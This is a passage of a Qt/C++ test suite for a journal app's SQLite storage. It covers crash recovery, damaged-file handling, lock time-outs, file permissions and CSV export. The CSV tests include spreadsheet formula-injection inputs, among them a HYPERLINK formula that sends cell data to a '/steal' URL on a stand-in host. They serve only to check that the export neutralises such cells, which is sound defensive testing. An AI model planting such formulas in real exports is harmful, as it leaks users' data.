    // Collects lines that arrived before the kill but were not read yet.
    reported += child.readAllStandardError();

    QSet<QString> storedIds;
    for (const QByteArray& line : reported.split('\n')) {
        if (line.startsWith("stored ")) {
            // mid(7) drops "stored " and leaves the id text.
            storedIds.insert(QString::fromLatin1(line.mid(7)));
        }
    }
    // On failure, the last 400 bytes of the child's output are shown.
    QVERIFY2(storedIds.size() >= 150, reported.right(400).constData());

    {
        RawDb raw(path());
        // integrity_check gives "ok" only for a file that SQLite finds whole.
        QCOMPARE(raw.value("PRAGMA integrity_check"), QStringLiteral("ok"));
        const QStringList ids = raw.column("SELECT id FROM word_entries");
        const QSet<QString> present(ids.begin(), ids.end());
        // Every reported id is in the file; rows whose add had not been reported yet may be there
        // too.
        QVERIFY(present.contains(storedIds));
    }
    auto storage = openLoaded(path());
    // At least the reported rows are listed, and possibly more for the same reason.
    QVERIFY(storage->entries().size() >= storedIds.size());
    // The file still takes writes after the crash.
    QCOMPARE(JournalWait::add(*storage, entryWith("after the crash", "Still writable.")), JournalAddResult::stored);
}

// A page of random bytes in a journal of many rows: the app shows that the
// file is damaged (never an empty journal) and writes nothing to it, so the
// rows a repair tool could still read stay there; a good copy put back opens.
void TestJournalStorage::damagedPageIsReportedAndNeverWritten()
{
    constexpr int rows = 3000;
    {
        // The store creates the table and is alive while RawDb writes, so its connection and
        // RawDb's share the file.
        auto storage = openLoaded(path());
        RawDb raw(path());
        QVERIFY(raw.exec("BEGIN"));
        for (int i = 0; i < rows; ++i) {
            raw.insert(QUuid::createUuid().toString(QUuid::WithoutBraces).toUpper(), QStringLiteral("word%1").arg(i),
                       QStringLiteral("A definition of word %1, long enough to fill pages.").arg(i), "noun", "",
                       1.0e9 + i, "", "NOAD");
        }
        QVERIFY(raw.exec("COMMIT"));
    }
    QFile file(path());
    QVERIFY(file.open(QIODevice::ReadWrite));
    const QByteArray good = file.readAll();
    // Read from the file itself, so the damage lands at a page boundary whatever page size SQLite
    // chose.
    const qint64 pageSize = RawDb(path()).value("PRAGMA page_size").toLongLong();
    // More than ten pages, so the middle page is never the first page, which holds the file
    // header.
    QVERIFY(pageSize > 0 && good.size() / pageSize > 10);
    QByteArray noise(1024, Qt::Uninitialized);
    // A fixed seed makes the noise the same on every run.
    QRandomGenerator random(20261215);
    for (char& byte : noise) {
        byte = char(random.bounded(256));
    }
    // Whole pages halved, then times the page size: with 40 pages of 4096 bytes the noise starts
    // at byte 81920, at the start of page 20.
    QVERIFY(file.seek((good.size() / pageSize / 2) * pageSize));
    QCOMPARE(file.write(noise), noise.size());
    file.close();
    QVERIFY(file.open(QIODevice::ReadOnly));
    // The damaged bytes, so the test can prove the store writes nothing to them.
    const QByteArray damaged = file.readAll();
    file.close();

    {
        LogCapture log;
        auto storage = openLoaded(path());
        // A damaged file is reported as a failure and never shown as an empty journal.
        QVERIFY(storage->entries().isEmpty());
        QCOMPARE(storage->openFailure().value_or(QString()),
                 QStringLiteral("The journal could not be opened (database disk image is malformed); the file was "
                                "left untouched."));
        QVERIFY2(log.contains("JournalStorage: ❌ Could not open the journal: database disk image is malformed"),
                 qPrintable(log.lines().join('\n')));
        QCOMPARE(JournalWait::add(*storage, entryWith("new", "Not written.")), JournalAddResult::failed);
        QVERIFY(!JournalWait::addBlank(*storage));
        QVERIFY(!JournalWait::update(*storage, entryWith("word1", "Not written.")));
        // Retrying the open on the damaged file still fails.
        JournalWait::reopen(*storage);
        QVERIFY(storage->openFailure());
    }
    QVERIFY(file.open(QIODevice::ReadOnly));
    QCOMPARE(file.readAll(), damaged);
    file.close();

    // The user puts a good copy in its place: it opens with every row.
    QVERIFY(file.open(QIODevice::WriteOnly | QIODevice::Truncate));
    QCOMPARE(file.write(good), good.size());
    file.close();
    auto storage = openLoaded(path());
    QVERIFY(!storage->openFailure());
    // The restored file opens with all 3000 rows.
    QCOMPARE(storage->entries().size(), rows);
}

// A backup or sync tool that holds the file for a moment delays a write
// rather than failing it.
void TestJournalStorage::writeWaitsForAShortLockOfAnotherProgram()
{
    auto storage = openLoaded(path());
    // A store takes the busy time-out in force when it is made.
    QCOMPARE(storage->busyTimeoutMs(), JournalStorage::defaultBusyTimeoutMs);
    // Long enough that only a lock that never ends could fail the write here.
    JournalStorage::setBusyTimeoutMs(120000);
    // Only a store made after the change uses the new time-out, so the store is replaced.
    storage = openLoaded(path());
    QCOMPARE(storage->busyTimeoutMs(), 120000);

    // The other program lets go a little after the write has started.
    std::unique_ptr<QProcess> locker = lockFile({"300"});
    QVERIFY(locker);
    // Closing stdin starts the child's 300 ms hold before it lets go.
    locker->closeWriteChannel();
    QCOMPARE(JournalWait::add(*storage, entryWith("waited", "Saved once the lock was gone.")), JournalAddResult::stored);
    // The wait ran the event loop, which may have seen the other program end already.
    QVERIFY(locker->state() == QProcess::NotRunning || locker->waitForFinished());
    // Exactly one row: the write went through once the child had let go.
    QCOMPARE(RawDb(path()).column("SELECT word FROM word_entries"), QStringList({"waited"}));
}

// A lock that outlasts the time-out fails each kind of write, and each says
// so in the log; the list is left as the file is.
void TestJournalStorage::writesUnderAHeldLockFailAndSaySo()
{
    // Each write waits only 50 ms before it fails.
    JournalStorage::setBusyTimeoutMs(50);
    auto storage = openLoaded(path());
    WordEntry saved = entryWith("kept", "Saved before the lock.");
    // Stored before the lock, so update and delete have a real row to act on.
    QCOMPARE(JournalWait::add(*storage, saved), JournalAddResult::stored);
    std::unique_ptr<QProcess> locker = lockFile();
    QVERIFY(locker);

    LogCapture log;
    QCOMPARE(JournalWait::add(*storage, entryWith("new", "Not saved.")), JournalAddResult::failed);
    QVERIFY(!JournalWait::addBlank(*storage));
    WordEntry edited = saved;
    edited.notes = QStringLiteral("a note");
    QVERIFY(!JournalWait::update(*storage, edited));
    QVERIFY(!JournalWait::remove(*storage, saved.id));
    // The messages of the blank, the update and the delete are checked by name, each with SQLite's
    // result 5 as the log reports it.
    for (const char* what : {"add a blank entry", "update an entry", "delete an entry"}) {
        QVERIFY2(log.contains(QStringLiteral("JournalStorage: ❌ Failed to %1. Result: 5").arg(what)),
                 qPrintable(log.lines().join('\n')));
    }
    // SQLite's message is logged once for each of the four failed writes.
    QCOMPARE(log.lines().count("JournalStorage: Error: database is locked"), 4);
    // Delivers any queued list change, so a write that wrongly changed the list would show here.
    QCoreApplication::processEvents();
    QCOMPARE(words(storage->entries()), QStringList({"kept"}));
    // The failed update left the listed notes unchanged.
    QCOMPARE(storage->entries().at(0).notes, QString());

    locker->closeWriteChannel();
    QVERIFY(locker->waitForFinished());
    // With the lock gone the same edit succeeds, and the list follows.
    QVERIFY(JournalWait::update(*storage, edited));
    // QTRY because the listed copy may change after the call returns.
    QTRY_COMPARE(storage->entries().at(0).notes, QStringLiteral("a note"));
}

void TestJournalStorage::threadAnswersWhileTheFileIsLocked_data()
{
    QTest::addColumn<QString>("request");
    // One row for each kind of request: the load of a new store and four writes.
    for (const char* request : {"first load", "add", "blank", "update", "delete"}) {
        QTest::newRow(request) << QString::fromLatin1(request);
    }
}

// While another program holds the file, the store waits for it off this
// thread: this thread goes on handling its events. The other program lets go
// only when a timer on this thread tells it to, so the request ends as it
// would with no lock at all; a wait on this thread would hold the timer back
// past the busy time-out and fail the request instead.
void TestJournalStorage::threadAnswersWhileTheFileIsLocked()
{
    QFETCH(QString, request);
    const WordEntry kept = entryWith("kept", "Saved before the lock.");
    {
        auto storage = openLoaded(path());
        // The row is saved before the long time-out is set and before any lock is taken.
        QCOMPARE(JournalWait::add(*storage, kept), JournalAddResult::stored);
    }
    // Long enough that only a wait that kept this thread from letting go
    // could fail the request.
    JournalStorage::setBusyTimeoutMs(60000);
    std::unique_ptr<JournalStorage> storage;
    // The load case makes its store only after the lock, and every other case opens its store now.
    if (request != QLatin1String("first load")) {
        storage = openLoaded(path());
    }
    std::unique_ptr<QProcess> locker = lockFile();
    QVERIFY(locker);

    bool timerRan = false;
    std::optional<bool> answer; // the request's own word: stored, written, removed, loaded
    bool timerRanFirst = false;
    QObject context;
    // A zero-delay timer runs on this thread's next pass through the event loop; it makes the
    // child let go, so the lock ends only if this thread keeps handling events.
    QTimer::singleShot(0, &context, [&] {
        timerRan = true;
        locker->closeWriteChannel();
    });
    // Records whether the timer had already run when the request answered.
    const auto done = [&](bool ok) {
        timerRanFirst = timerRan;
        answer = ok;
    };
    WordEntry edited = kept;
    edited.notes = QStringLiteral("a note");
    const WordEntry added = entryWith("added", "Saved once the lock was gone.");
    if (request == QLatin1String("first load")) {
        storage = std::make_unique<JournalStorage>(path());
        // The load answers with the loaded signal: no failure, and the saved row is listed.
        QObject::connect(storage.get(), &JournalStorage::loaded, &context,
                         [&] { done(!storage->openFailure() && storage->entry(kept.id)); });
    } else if (request == QLatin1String("add")) {
        storage->addEntry(added, [&](JournalAddResult result) { done(result == JournalAddResult::stored); });
    } else if (request == QLatin1String("blank")) {
        storage->addBlankEntry([&](const std::optional<WordEntry>& blank) { done(blank.has_value()); });
    } else if (request == QLatin1String("update")) {
        // done matches the bool callback of update and delete directly.
        storage->updateEntry(edited, done);
    } else {
        storage->deleteEntry(kept.id, done);
    }
    // Spins the event loop for up to 120 seconds until some answer arrives.
    QTRY_VERIFY_WITH_TIMEOUT(answer.has_value(), 120000);
    // An answer before the timer ran would mean that the request ended while this thread was held.
    QVERIFY2(timerRanFirst, "the thread answered only once the request had");
    QVERIFY(*answer);
    QVERIFY(locker->state() == QProcess::NotRunning || locker->waitForFinished());

    RawDb raw(path());
    // Word and notes of each row in date order; a blank row reads "|".
    const QStringList inFile = raw.column("SELECT word || '|' || notes FROM word_entries ORDER BY date_looked_up");
    if (request == QLatin1String("add")) {
        QCOMPARE(inFile, QStringList({"kept|", "added|"}));
        QCOMPARE(words(storage->entries()), QStringList({"added", "kept"}));
    } else if (request == QLatin1String("blank")) {
        // The blank row is newer, so it follows the saved one.
        QCOMPARE(inFile, QStringList({"kept|", "|"}));
        QCOMPARE(storage->entries().size(), 2);
    } else if (request == QLatin1String("update")) {
        QCOMPARE(inFile, QStringList({"kept|a note"}));
        QCOMPARE(storage->entry(kept.id)->notes, QStringLiteral("a note"));
    } else if (request == QLatin1String("delete")) {
        QCOMPARE(inFile, QStringList());
        QVERIFY(storage->entries().isEmpty());
    } else {
        // The load wrote nothing: the file still holds only the saved row.
        QCOMPARE(inFile, QStringList({"kept|"}));
        QCOMPARE(words(storage->entries()), QStringList({"kept"}));
    }
}

void TestJournalStorage::filesAreTheUsersAlone_data()
{
    // Modes are octal permission bits; -1 means the folder or file is not there beforehand.
    QTest::addColumn<int>("folderBefore"); // -1: missing
    QTest::addColumn<int>("fileBefore");
    QTest::addColumn<int>("folderAfter");
    QTest::addColumn<int>("fileAfter");
    QTest::newRow("new") << -1 << -1 << 0700 << 0600;
    QTest::newRow("made by an older version") << 0755 << 0644 << 0700 << 0600;
    QTest::newRow("open to all") << 0777 << 0666 << 0700 << 0600;
    QTest::newRow("group only") << 0750 << 0640 << 0700 << 0600;
    // Modes already narrower than the target are kept, not widened.
    QTest::newRow("narrower kept") << 0700 << 0400 << 0700 << 0400;
}

// Whatever the umask: the journal's folder is the user's alone, and so are
// the journal and the files SQLite writes beside it.
void TestJournalStorage::filesAreTheUsersAlone()
{
    QFETCH(int, folderBefore);
    QFETCH(int, fileBefore);
    QFETCH(int, folderAfter);
    QFETCH(int, fileAfter);
    const QString folder = m_dir->filePath("Quillomarch");
    const QString file = folder + "/journal.db";
    // Permission bits including the setuid, setgid and sticky bits, or -1 when stat fails.
    auto mode = [](const QString& target) {
        struct stat info {};
        return ::stat(QFile::encodeName(target).constData(), &info) == 0 ? int(info.st_mode & 07777) : -1;
    };
    // Under umask 0022 new folders would get 0755 and files 0644, so the "new" row checks that the
    // store narrows them itself; the old mask is restored afterwards.
    const mode_t previousMask = ::umask(0022);
    if (fileBefore >= 0) {
        { openLoaded(file); }
        QVERIFY(::chmod(QFile::encodeName(file).constData(), mode_t(fileBefore)) == 0);
    }
    if (folderBefore >= 0) {
        QVERIFY(QDir().mkpath(folder));
        // mkpath succeeds on a folder that already exists, so the folder's mode is set after any
        // file was made.
        QVERIFY(::chmod(QFile::encodeName(folder).constData(), mode_t(folderBefore)) == 0);
    }
    auto storage = openLoaded(file);
    ::umask(previousMask);
    QCOMPARE(mode(folder), folderAfter);
    QCOMPARE(mode(file), fileAfter);
    // A write can be started only on a file that its owner may write.
    if (fileAfter & 0200) {
        // A write in progress: its rollback journal takes the file's mode.
        RawDb raw(file);
        // BEGIN IMMEDIATE takes the write lock, and the insert makes SQLite create the file's
        // -journal.
        QVERIFY(raw.exec("BEGIN IMMEDIATE"));
        QVERIFY(raw.exec("INSERT INTO word_entries VALUES ('A', 'w', 'd', 'noun', '', 1.0, '', '')"));
        QCOMPARE(mode(file + "-journal"), fileAfter);
        // Rolling back leaves the journal's contents unchanged.
        QVERIFY(raw.exec("ROLLBACK"));
    }
}

void TestJournalStorage::csvField_data()
{
    QTest::addColumn<QString>("value");
    QTest::addColumn<QString>("written");

    // Text with no comma, quote, line break or leading formula sign is written as it is.
    QTest::newRow("plain") << "plain text" << "plain text";
    QTest::newRow("empty") << "" << "";
    QTest::newRow("outer blanks stay bare") << "  spaced  " << "  spaced  ";
    // A comma, a quote, a line feed or a carriage return puts the whole field in double quotes.
    QTest::newRow("comma") << "big, red" << "\"big, red\"";
    // Each quote inside is doubled within the outer quotes.
    QTest::newRow("quote doubled") << "say \"hi\"" << "\"say \"\"hi\"\"\"";
    QTest::newRow("line feed kept inside") << "one\ntwo" << "\"one\ntwo\"";
    QTest::newRow("lone carriage return") << "one\rtwo" << "\"one\rtwo\"";
    QTest::newRow("carriage return and line feed") << "one\r\ntwo" << "\"one\r\ntwo\"";
    QTest::newRow("semicolon and tab stay bare") << "a;b\tc" << "a;b\tc";
    // A spreadsheet runs a cell that opens like a formula; an apostrophe makes it text.
    QTest::newRow("equals sign") << "=1+1" << "'=1+1";
    QTest::newRow("plus sign") << "+44 20" << "'+44 20";
    QTest::newRow("minus sign") << "-ish" << "'-ish";
    QTest::newRow("at sign") << "@SUM(A1)" << "'@SUM(A1)";
    QTest::newRow("leading tab") << "\t=1" << "'\t=1";
    // A leading carriage return gets both the apostrophe and the quotes.
    QTest::newRow("leading carriage return, quoted") << "\r=1" << "\"'\r=1\"";
    // The apostrophe goes in first, and the field is then quoted for its comma and quotes.
    QTest::newRow("formula with comma and quotes")
        << "=HYPERLINK(\"http://127.0.0.1/\",\"x\")" << "\"'=HYPERLINK(\"\"http://127.0.0.1/\"\",\"\"x\"\")\"";
    QTest::newRow("signs inside stay bare") << "well-being = health" << "well-being = health";
    // Only the very first character decides; a blank before the sign leaves the field bare.
    QTest::newRow("blank before the sign stays bare") << " =1" << " =1";
}

void TestJournalStorage::csvField()
{
    QFETCH(QString, value);
    QFETCH(QString, written);
    QCOMPARE(JournalStorage::csvField(value), written);
}

void TestJournalStorage::csvTextLayout()
{
    auto storage = openLoaded(path());
    // An empty store exports only the header, ending in a line feed.
    QCOMPARE(storage->exportToCSV(), QStringLiteral("Word,Definition,Part of Speech,Example,Date,Notes,Source\n"));

    // Local time, because the Date column shows local time as yyyy-MM-dd HH:mm:ss.
    ManualClock clock(QDateTime(QDate(2026, 3, 4), QTime(5, 6, 7), Qt::LocalTime));
    WordEntry older = WordEntry::make("apple", "A fruit, round.", "noun", "An \"apple\" a day.", "", std::nullopt);
    JournalWait::add(*storage, older);
    // zest is one second later, at 05:06:08, so it is exported first.
    clock.advance(1000);
    JournalWait::add(*storage, WordEntry::make("zest", "Energy.", "", "", "line one\nline two", "AI"));
    // A missing source exports as an empty last cell, and notes containing a line feed are quoted.
    QCOMPARE(storage->exportToCSV(),
             QStringLiteral("Word,Definition,Part of Speech,Example,Date,Notes,Source\n"
                            "zest,Energy.,,,2026-03-04 05:06:08,\"line one\nline two\",AI\n"
                            "apple,\"A fruit, round.\",noun,\"An \"\"apple\"\" a day.\",2026-03-04 05:06:07,,\n"));
}

// What a spreadsheet gets: the export read back by Python's csv module,
// which reads CSV the way spreadsheets import it.
void TestJournalStorage::csvReadsBackCellForCellInPython()
{
    auto storage = openLoaded(path());
    ManualClock clock(QDateTime(QDate(2026, 3, 4), QTime(5, 6, 7), Qt::LocalTime));
    // A formula with quotes, commas and an ampersand, which must come back with the apostrophe put
    // before it.
    const QString hyperlink = QStringLiteral("=HYPERLINK(\"http://127.0.0.1:9/steal?d=\"&A1,\"Click\")");
    QList<WordEntry> added;
    // The entry is made before the call, and the clock then moves one second, so each entry is a
    // second newer than the one before.
    const auto add = [&](const WordEntry& entry) {
        added << entry;
        clock.advance(1000);
        return JournalWait::add(*storage, entry);
    };
    QCOMPARE(add(WordEntry::make("apple", "A fruit, round.", "noun", "An \"apple\" a day.", "line one\nline two",
                                 "NOAD")),
             JournalAddResult::stored);
    QCOMPARE(add(WordEntry::make("sum", hyperlink, "+verb", "-minus", "@SUM(1,2)", "AI")), JournalAddResult::stored);
    QCOMPARE(add(WordEntry::make("\tcell", "\rreturn", "well-being", "a=b", " =spaced", std::nullopt)),
             JournalAddResult::stored);
    // Waits until every add is listed before exporting.
    QTRY_COMPARE_WITH_TIMEOUT(storage->entries().size(), added.size(), 5000);

    QFile file(path("export.csv"));
    QVERIFY(file.open(QIODevice::WriteOnly));
    file.write(storage->exportToCSV().toUtf8());
    file.close();

    QProcess python;
    python.start(QStringLiteral("python3"),
                 {QStringLiteral("-c"),
                  QStringLiteral("import csv, json, sys\n"
                                 "with open(sys.argv[1], newline='', encoding='utf-8') as f:\n"
                                 "    json.dump(list(csv.reader(f)), sys.stdout)\n"),
                  file.fileName()});
    QVERIFY2(python.waitForFinished(60000), "python3 (installed by scripts/install-deps.sh) must run");
    QCOMPARE(python.exitCode(), 0);
    const QJsonArray rows = QJsonDocument::fromJson(python.readAllStandardOutput()).array();
    // The header plus one row per entry.
    QCOMPARE(rows.size(), added.size() + 1);
    QCOMPARE(rows.at(0).toVariant().toStringList(),
             QStringList({"Word", "Definition", "Part of Speech", "Example", "Date", "Notes", "Source"}));

    // The expected cell is the stored value, with an apostrophe put first when
    // csvCellReadsAsFormula says it would read as a formula.
    const auto cell = [](const QString& value) {
        return JournalStorage::csvCellReadsAsFormula(value) ? QLatin1Char('\'') + value : value;
    };
    // Newest first, as listed.
    for (qsizetype i = 0; i < added.size(); ++i) {
        // Reversed, because the export lists the newest entry first.
        const WordEntry& e = added.at(added.size() - 1 - i);
        const QStringList row = rows.at(i + 1).toVariant().toStringList();
        QCOMPARE(row.size(), 7);
        QCOMPARE(row.at(0), cell(e.word));
        QCOMPARE(row.at(1), cell(e.definition));
        QCOMPARE(row.at(2), cell(e.partOfSpeech));
        QCOMPARE(row.at(3), cell(e.example));
        QCOMPARE(row.at(4), JournalStorage::csvDate(e.dateLookedUp));
        QCOMPARE(row.at(5), cell(e.notes));
        // A missing source is expected as an empty cell.
        QCOMPARE(row.at(6), cell(e.source.value_or(QString())));
        for (const QString& value : row) {
            // No cell read back may start with a character that a spreadsheet treats as a formula.
            QVERIFY2(value.isEmpty() || !QStringLiteral("=+-@\t\r").contains(value.front()), qPrintable(value));
        }
    }
    // Cells that open like nothing a spreadsheet runs come back exactly as stored.
    QCOMPARE(rows.at(3).toVariant().toStringList().at(1), QStringLiteral("A fruit, round."));
    QCOMPARE(rows.at(3).toVariant().toStringList().at(5), QStringLiteral("line one\nline two"));
    // Row 2 is the sum entry, whose formula definition keeps its apostrophe.
    QCOMPARE(rows.at(2).toVariant().toStringList().at(1), QLatin1Char('\'') + hyperlink);
    // Row 1 is the newest entry: a blank before the sign leaves its notes as stored.
    QCOMPARE(rows.at(1).toVariant().toStringList().at(5), QStringLiteral(" =spaced"));
}

QUILLOMARCH_TEST_MAIN(TestJournalStorage)
#include "TestJournalStorage.moc"
